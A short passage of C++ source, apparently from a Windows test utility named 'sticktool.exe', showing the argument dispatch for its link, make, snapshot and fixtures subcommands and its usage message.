  std::wstring cmd = argc > 1 ? argv[1] : L"";
  if (cmd == L"link" && argc == 5) return writeLink(argv[2], argv[3], argv[4]);
  if (cmd == L"make" && argc == 4) return make(argv[2], argv[3]);
  if (cmd == L"snapshot" && argc == 3) return snapshot(argv[2]);
  if (cmd == L"fixtures" && argc == 2) {
    for (const Fixture &f : kFixtures) say(f.name);
    return 0;
  }
  complain(L"usage: sticktool.exe make ROOT FIXTURE | snapshot ROOT | fixtures | link PATH TARGET ARGUMENTS");
  return 2;
}
